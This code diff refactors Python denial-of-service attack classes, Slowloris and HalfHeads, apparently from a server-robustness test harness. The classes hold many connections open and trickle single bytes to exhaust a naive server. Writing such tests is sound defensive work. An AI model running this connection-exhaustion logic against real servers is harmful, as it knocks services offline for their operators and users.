@@ -324,6 +324,26 @@ class _Attack:
         self._stop.set()
         self._thread.join(timeout=DEADLINE)
 
+    def _top_up(self, held, wanted, open_one):
+        """Opens connections with open_one into held while wanted() holds,
+        until the attack stops or one cannot be opened."""
+        while wanted() and not self._stop.is_set():
+            s = open_one()
+            if s is None:
+                break
+            held.append(s)
+
+
+def server_closed(s):
+    """Whether the server has closed (or reset) the non-blocking connection
+    s; an answer, or nothing yet, leaves it open."""
+    try:
+        return s.recv(4096) == b""
+    except BlockingIOError:
+        return False
+    except OSError:
+        return True
+
 
 class Slowloris(_Attack):
     """The attack that keeps a naive server's connections busy: connections
@@ -351,31 +371,21 @@ class Slowloris(_Attack):
                 trickle = time.monotonic() >= next_byte
                 if trickle:
                     next_byte = time.monotonic() + self.interval
-                    while len(held) < self.connections and not self._stop.is_set():
-                        s = self._open()
-                        if s is None:
-                            break
-                        held.append(s)
+                    self._top_up(held, lambda: len(held) < self.connections, self._open)
                 kept = []
                 for s in held:
                     try:
-                        if s.recv(4096) == b"":
+                        if server_closed(s):
                             raise ConnectionResetError
+                        if trickle:
+                            s.send(b"X")
                     except BlockingIOError:
                         pass
                     except OSError:
                         s.close()
                         self.dropped += 1
                         continue
-                    try:
-                        if trickle:
-                            s.send(b"X")
-                        kept.append(s)
-                    except BlockingIOError:
-                        kept.append(s)
-                    except OSError:
-                        s.close()
-                        self.dropped += 1
+                    kept.append(s)
                 held = kept
                 self._stop.wait(0.05)
         finally:
@@ -442,23 +452,15 @@ class HalfHeads(_Attack):
         held = []
         try:
             while not self._stop.is_set():
-                while len(held) < self.connections and (self.reopen or self.opened < self.connections) \
-                        and not self._stop.is_set():
-                    s = self._open()
-                    if s is None:
-                        break
-                    held.append(s)
+                self._top_up(held, lambda: len(held) < self.connections
+                             and (self.reopen or self.opened < self.connections), self._open)
                 kept = []
                 for s in held:
-                    try:
-                        if s.recv(4096) == b"":
-                            raise ConnectionResetError
-                        kept.append(s)  # an answer: not what a half head gets
-                    except BlockingIOError:
-                        kept.append(s)
-                    except OSError:
+                    if server_closed(s):
                         s.close()
                         self.closed_by_server += 1
+                    else:
+                        kept.append(s)
                 held = kept
                 self.held = len(held)
                 self._stop.wait(0.02)
